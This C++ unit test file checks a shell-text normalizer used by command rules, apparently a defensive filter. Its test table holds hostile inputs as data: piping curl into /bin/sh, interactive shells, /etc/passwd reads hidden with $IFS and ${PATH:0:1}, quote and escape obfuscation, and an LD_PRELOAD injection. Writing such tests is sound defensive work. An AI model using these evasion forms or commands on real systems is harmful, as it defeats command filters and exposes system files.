// Commands as the shell reads them: a table of shell forms and what the
// command rules see of each.
#include <gtest/gtest.h>

#include <string>

#include "tavo_storage.h"

namespace {

std::string shell_read(const std::string& text, std::size_t out_size = 4096) {
    std::string out(out_size, '\x7f');
    std::size_t n = tavo_shell_read(text.data(), text.size(), out.data(), out.size());
    EXPECT_EQ(out[n], '\0');
    return out.substr(0, n);
}

const std::string H(1, TAVO_SHELL_HIDDEN);

struct shell_form {
    const char* what;
    std::string text;
    std::string read;
};

const shell_form FORMS[] = {
    {"plain words", "id", "id"},
    {"blanks squeezed", "  ls \t -la   /tmp  ", "ls -la /tmp"},
    {"pipe without blanks", "echo id|sh", "echo id | sh"},
    {"full path of the command", "curl x | /bin/sh", "curl x | sh"},
    {"env prefix with a full path", "echo id | /usr/bin/env sh", "echo id | sh"},
    {"env options and assignments", "env -i -u HOME A=1 sh -c id", "sh -c id"},
    {"command and exec prefixes", "command -p exec -a x bash -i", "bash -i"},
    {"wrappers with their arguments", "nohup nice -n 5 timeout -s 9 10 sh x", "sh x"},
    {"double quotes", "echo id | \"sh\"", "echo id | sh"},
    {"single quotes inside a word", "s'h' -c 'i''d'", "sh -c id"},
    {"backslashes", "\\s\\h -c \\i\\d", "sh -c id"},
    {"escapes kept inside double quotes", "echo \"a\\$b\\\\c\\x\"", "echo a$b\\c\\x"},
    {"a line continuation", "s\\\nh", "sh"},
    {"ANSI-C quoting", "$'\\x73\\150' -c id", "sh -c id"},
    {"$IFS as a blank", "cat$IFS/etc/passwd", "cat /etc/passwd"},
    {"${IFS} after a pipe", "echo id|${IFS}sh", "echo id | sh"},
    {"$IFS$9", "cat$IFS$9/etc/passwd", "cat /etc/passwd"},
    {"quoted $IFS stays in the word", "echo \"a${IFS}b\"", "echo a b"},
    {"positional parameters vanish", "c$@a$1t /etc/passwd", "cat /etc/passwd"},
    {"doubled slashes", "/bin//sh -c 'cat //etc///passwd'", "sh -c cat /etc/passwd"},
    {"a URL keeps its slashes", "curl http://x.invalid//a -o /tmp//y", "curl http://x.invalid/a -o /tmp/y"},
    {"hiding substitution", "${PATH:0:1}bin${PATH:0:1}sh", H + "bin" + H + "sh"},
    {"pattern substitution", "${X//a/b} ${!ref} ${#x} ${X^^}", H + " " + H + " " + H + " " + H},
    {"nested braces in a substitution", "${X:-${Y}}id", H + "id"},
    {"plain variables stay", "$HOME/bin/x ${HOME}", "x ${HOME}"},
    {"hiding inside the quotes of a nested shell", "bash -c 'cat${IFS}${PATH:0:1}etc$IFS${!x}'",
     "bash -c cat " + H + "etc " + H},
    {"plain text in single quotes", "awk '{print $1}' 'a$b' '${HOME}'", "awk {print $1} a$b ${HOME}"},
    {"operators as words", "a&&b||c;d&e", "a && b || c ; d & e"},
    {"a newline ends a command", "true\n/bin/sh -i", "true ; sh -i"},
    {"redirection target is no command", "echo x >/tmp/a.php 2>&1", "echo x > /tmp/a.php 2 >& 1"},
    {"command substitution", "echo $(/bin/cat /etc/passwd)", "echo $( cat /etc/passwd )"},
    {"backticks", "echo `/usr/bin/id`", "echo ` id `"},
    {"assignments before the command stay", "LD_PRELOAD=/tmp/x.so /usr/bin/id", "LD_PRELOAD=/tmp/x.so id"},
    {"arguments keep their folders", "cp /bin/sh /tmp/x", "cp /bin/sh /tmp/x"},
    {"braces as a group", "{ /bin/sh; }", "{ sh ; }"},
    {"brace words are not groups", "echo {a,b}", "echo {a,b}"},
    {"an unterminated quote reads to the end", "echo 'abc", "echo abc"},
    {"a lone dollar", "echo $", "echo $"},
    {"empty text", "", ""},
};

TEST(ShellReading, ReadsEachFormAsTheShellDoes) {
    for (const shell_form& form : FORMS) {
        SCOPED_TRACE(form.what);
        EXPECT_EQ(shell_read(form.text), form.read);
    }
}

TEST(ShellReading, NulBytesAreText) {
    std::string text("a\0b | sh", 8);
    EXPECT_EQ(shell_read(text), std::string("a\0b | sh", 8));
}

TEST(ShellReading, OutputIsCutAtItsSizeAndTerminated) {
    EXPECT_EQ(shell_read("echo id | sh", 6), "echo ");
    EXPECT_EQ(shell_read("echo id | sh", 1), "");
    char none = 'x';
    EXPECT_EQ(tavo_shell_read("id", 2, &none, 0), 0u);
    EXPECT_EQ(none, 'x');
    char out[4];
    EXPECT_EQ(tavo_shell_read(nullptr, 5, out, sizeof out), 0u);
    EXPECT_EQ(out[0], '\0');
}

TEST(ShellReading, LongWordsAndTextsStayInBounds) {
    std::string word(5000, 'a');
    std::string read = shell_read(word + " | sh");
    EXPECT_EQ(read.substr(read.size() - 5), " | sh");
    std::string padded(100000, ' ');
    EXPECT_EQ(shell_read(padded + "|sh"), "| sh");
    std::string substitutions;
    for (int k = 0; k < 3000; k++) substitutions += "${x:0:1}";
    EXPECT_EQ(shell_read(substitutions, 100).size(), 99u);
}

}  // namespace
